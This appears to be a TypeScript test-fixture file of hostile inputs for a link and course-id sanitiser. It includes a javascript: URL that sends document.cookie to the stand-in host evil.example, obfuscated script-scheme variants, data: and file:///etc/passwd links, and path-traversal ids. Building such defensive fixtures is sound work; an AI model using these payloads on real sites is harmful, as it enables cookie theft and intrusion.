// Links as a hostile server would write them.

/** Links whose scheme, once the browser has parsed them, is javascript, vbscript, data, file, blob or filesystem. */
export const UNSAFE_LINKS: readonly string[] = [
  'javascript:fetch("https://evil.example/?c="+document.cookie)',
  'JaVaScRiPt:alert(1)',
  '  javascript:alert(1)  ',
  '\u0000javascript:alert(1)',
  '\u001f javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'javascript://%0aalert(1)',
  'vbscript:msgbox(1)',
  'VBScript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'FILE://localhost/etc/passwd',
  'blob:https://www.pku.edu.cn/3f2a9c1e-0000-4000-8000-000000000000',
  'filesystem:https://www.pku.edu.cn/temporary/a.html',
  'FileSystem:http://x.cn/persistent/b',
];

/**
 * Texts the URL parser refuses, though a looser reading finds a script, file or inline scheme in them:
 * a host with a space or an open bracket, and a scheme behind characters neither `trim` nor the parser drops.
 */
export const MALFORMED_LINKS: readonly string[] = [
  'javascript://a b/%0aalert(1)',
  'javascript://[x/%0aalert(1)',
  'data://[x/,<script>alert(1)</script>',
  'file://[x/etc/passwd',
  '\u0085javascript:alert(1)',
  '\u0085https://www.pku.edu.cn/',
  'http://[x/',
];

/** Script links behind HTML entities: to the URL parser they have no scheme at all. */
const DISGUISED_LINKS: readonly string[] = ['&#106;avascript:alert(1)', 'javascript&colon;alert(1)'];

/** Every link above: none of them may reach the host. */
export const HOSTILE_LINKS: readonly string[] = [...UNSAFE_LINKS, ...MALFORMED_LINKS, ...DISGUISED_LINKS];

/** Course ids as a hostile server writes them: links, paths, number forms and ids behind controls. */
export const HOSTILE_COURSE_IDS: readonly string[] = [
  ...UNSAFE_LINKS.map((link) => link.trim()),
  'https://evil.example/course/15',
  '\u0000 15',
  '\u000715',
  '15\u0085',
  '../15',
  '15/../../wallet',
  '15?page=wallet',
  '1e+308',
  '１５',
  '15 16',
  '9'.repeat(65),
];
